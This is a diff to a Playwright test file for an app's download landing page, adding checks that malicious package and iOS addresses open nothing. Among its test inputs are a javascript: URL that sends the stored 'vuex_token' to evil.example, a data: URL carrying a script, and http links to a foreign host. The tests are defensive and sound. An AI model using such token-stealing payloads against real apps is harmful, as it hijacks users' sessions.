@@ -1,5 +1,28 @@
-import { BACKEND } from './ports'
-import { expect, expectPath, test, topPage } from './fixtures'
+import type { Page } from '@playwright/test'
+import { APP, BACKEND } from './ports'
+import { expect, expectPath, test, TOKENS, topPage } from './fixtures'
+
+const STEAL = "javascript:fetch('https://evil.example/?t='+localStorage.getItem('vuex_token'))"
+
+/** Addresses of requests that left the app and the demo backend. */
+function outsideRequests(page: Page): string[] {
+  const outside: string[] = []
+  page.on('request', (request) => {
+    const url = request.url()
+    if (!url.startsWith(APP) && !url.startsWith(BACKEND) && !url.startsWith('data:')) outside.push(url)
+  })
+  return outside
+}
+
+/** The landing page opened nothing and shows nothing. */
+async function expectNothingOpened(page: Page, outside: string[]) {
+  await page.waitForTimeout(1800)
+  expect(outside).toEqual([])
+  expect(page.url().startsWith(APP)).toBe(true)
+  await expectPath(page, '/pages/downreport/index')
+  await expect(page.getByTestId('download-guide')).toHaveCount(0)
+  await expect(page.locator('.van-dialog')).toHaveCount(0)
+}
 
 test.describe('download landing page', () => {
   test.describe('inside WeChat', () => {
@@ -41,6 +64,27 @@ test.describe('download landing page', () => {
     expect((await download).suggestedFilename()).toBe('orvessa-1.0.17.apk')
     await expect(page.getByTestId('download-guide')).toHaveCount(0)
   })
+
+  for (const [name, versionAddress] of [
+    ['javascript:', STEAL],
+    ['plain http: to another machine', 'http://evil.example/app.apk'],
+    ['a relative path', '/app/package/orvessa-1.0.17.apk'],
+  ] as const) {
+    test(`a package address of ${name} opens nothing and shows nothing`, async ({
+      page,
+      backend,
+      openApp,
+    }) => {
+      const outside = outsideRequests(page)
+      await backend.override({
+        path: '/zephan/system/appVersion/get',
+        body: { status: 200, msgs: null, data: { versionCode: 117, versionAddress } },
+      })
+      await openApp({ token: TOKENS.elder, path: '/pages/downreport/index' })
+      await backend.waitForRequest('/zephan/system/appVersion/get')
+      await expectNothingOpened(page, outside)
+    })
+  }
 
   test('on Android without a package address it says 未获取到下载地址', async ({
     page,
@@ -98,4 +142,24 @@ test.describe('download landing page on an iPhone', () => {
     await dialog.getByRole('button', { name: '前往' }).click()
     await expect.poll(() => opened).toEqual([store, store])
   })
+
+  for (const [name, iosUrl] of [
+    ['javascript: reading the token', STEAL],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['plain http: to another machine', 'http://evil.example/app'],
+    ['an app page', '#/pages/oldPeople/index'],
+  ] as const) {
+    test(`an iosUrl of ${name} opens nothing and shows nothing`, async ({ page, backend, openApp }) => {
+      const outside = outsideRequests(page)
+      let dialogs = 0
+      page.on('dialog', () => dialogs++)
+      await openApp({
+        token: TOKENS.elder,
+        path: `/pages/downreport/index?iosUrl=${encodeURIComponent(iosUrl)}`,
+      })
+      await backend.waitForRequest('/zephan/system/appVersion/get')
+      await expectNothingOpened(page, outside)
+      expect(dialogs).toBe(0)
+    })
+  }
 })
